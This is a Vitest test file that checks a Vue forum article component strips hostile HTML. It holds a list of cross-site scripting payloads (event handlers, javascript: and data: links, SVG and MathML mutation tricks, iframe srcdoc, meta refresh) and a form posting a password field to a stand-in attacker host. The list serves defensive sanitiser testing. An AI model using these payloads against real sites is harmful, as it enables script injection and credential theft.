// @vitest-environment jsdom
// The sanitiser needs a faithful HTML parser: happy-dom drops elements inside it.
import { afterEach, describe, expect, it } from 'vitest'
import { mount, type VueWrapper } from '@vue/test-utils'
import { installPlatform } from '@/platform'
import { createPlatformDouble } from '@/platform/double'
import ArticleBody from './ArticleBody.vue'

let wrapper: VueWrapper | undefined

afterEach(() => {
  wrapper?.unmount()
  wrapper = undefined
})

function render(html: unknown) {
  const double = createPlatformDouble({ runtime: true })
  installPlatform(double)
  wrapper = mount(ArticleBody, { props: { html }, attachTo: document.body })
  return { body: wrapper.find('.forum-body').element as HTMLElement, double }
}

const ACTIVE = 'script, iframe, frame, object, embed, svg, math, style, link, meta, base, form, input, button, textarea'

/** Everything in the rendered body that could run code or leave the page. */
function dangers(body: HTMLElement): string[] {
  const found = [...body.querySelectorAll(ACTIVE)].map((el) => `<${el.tagName.toLowerCase()}>`)
  for (const el of body.querySelectorAll('*')) {
    for (const { name, value } of el.attributes) {
      if (name.startsWith('on') || name === 'style' || name === 'srcdoc' || name === 'formaction') found.push(name)
      if (['href', 'src', 'xlink:href', 'action', 'data', 'srcset'].includes(name) && !/^https?:\/\//i.test(value))
        found.push(`${name}=${value}`)
    }
  }
  return found
}

describe('hostile HTML through the article body', () => {
  it.each([
    ['a script element', '<p>正文</p><script>window.__hacked=1</script>', '正文'],
    ['a script hidden in text formatting', '<p>正<b>文<script>window.__hacked=1</script></b></p>', '正文'],
    ['an event attribute on text', '<p onclick="window.__hacked=1" onmouseover="x()">正文</p>', '正文'],
    ['a picture that fails on purpose', '<img src="x" onerror="window.__hacked=1">正文', '正文'],
    ['a picture with a web address and a handler', '<img src="https://img.example/a.jpg" onload="x()">正文', '正文'],
    ['a javascript: link', '<a href="javascript:window.__hacked=1">正文</a>', '正文'],
    ['a javascript: link in mixed case', '<a href="JaVaScRiPt:window.__hacked=1">正文</a>', '正文'],
    ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.__hacked=1">正文</a>', '正文'],
    ['a javascript: link with leading blanks', '<a href="  javascript:window.__hacked=1">正文</a>', '正文'],
    ['a data: link', '<a href="data:text/html,<script>window.__hacked=1</script>">正文</a>', '正文'],
    ['an SVG with onload', '<svg onload="window.__hacked=1"><circle r="5"/></svg><p>正文</p>', '正文'],
    ['a script inside SVG', '<svg><script>window.__hacked=1</script></svg><p>正文</p>', '正文'],
    [
      'an SVG animation handler',
      '<svg><animate onbegin="window.__hacked=1" attributeName="x" dur="1s"/></svg>正文',
      '正文',
    ],
    [
      'an SVG link to javascript:',
      '<svg><a xlink:href="javascript:window.__hacked=1"><text x="0" y="10">点我</text></a></svg>正文',
      '正文',
    ],
    ['an SVG picture as a data: address', '<img src="data:image/svg+xml,<svg onload=window.__hacked=1>">正文', '正文'],
    [
      'a frame',
      '<iframe src="javascript:window.__hacked=1"></iframe><iframe srcdoc="<script>x()</script>"></iframe>正文',
      '正文',
    ],
    ['an object and an embed', '<object data="javascript:x()"></object><embed src="javascript:x()">正文', '正文'],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example"><input name="pw"><button>提交</button></form>正文',
      '提交正文',
    ],
    ['a focus trap', '<input autofocus onfocus="window.__hacked=1">正文', '正文'],
    ['a toggle handler', '<details open ontoggle="window.__hacked=1"><summary>正文</summary></details>', '正文'],
    ['a page refresh', '<meta http-equiv="refresh" content="0;url=javascript:x()">正文', '正文'],
    ['a base address', '<base href="javascript:/">正文', '正文'],
    [
      'style sheets',
      '<style>@import "javascript:x()";</style><div style="background:url(javascript:x())">正文</div>',
      '正文',
    ],
    ['markup mutated by MathML', '<math><mtext><table><mglyph><style><img src=x onerror=window.__hacked=1>', ''],
    ['markup mutated by noscript', '<noscript><p title="</noscript><img src=x onerror=window.__hacked=1>">', ''],
    ['a video source handler', '<video><source onerror="window.__hacked=1"></video>正文', '正文'],
  ])('%s: nothing that runs is left', (_name, html, text) => {
    const { body } = render(html)
    expect(dangers(body)).toEqual([])
    expect(body.textContent?.trim()).toBe(text)
  })

  it('keeps text formatting, lists, tables and web pictures', () => {
    const { body } = render(
      '<h3>检查顺序</h3><ol><li>环绕一周</li></ol><p><strong>原有瑕疵</strong>拍照<br><em>留存</em></p>' +
        '<table><tr><td>项目</td></tr></table><img src="https://img.example/a.jpg" alt="示例">',
    )
    expect([...body.querySelectorAll('*')].map((el) => el.tagName.toLowerCase())).toEqual([
      'h3',
      'ol',
      'li',
      'p',
      'strong',
      'br',
      'em',
      'table',
      'tbody',
      'tr',
      'td',
      'img',
    ])
    expect(body.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.jpg')
  })

  it.each([null, 42, { toString: () => '<img src=x onerror=x()>' }])(
    'a body that is no text (%s) shows nothing',
    (html) => {
      expect(render(html).body.innerHTML).toBe('')
    },
  )

  it('a tapped web link opens through the platform; any other link opens nothing', async () => {
    const { body, double } = render('<a href="https://example.com/guide">指南</a><a href="#/usercash">提现</a>')
    const [web, inApp] = body.querySelectorAll('a')
    web!.click()
    inApp!.click()
    expect(double.calls.filter((c) => c.op === 'launcher.openUrl').map((c) => c.args)).toEqual([
      ['https://example.com/guide'],
    ])
  })
})
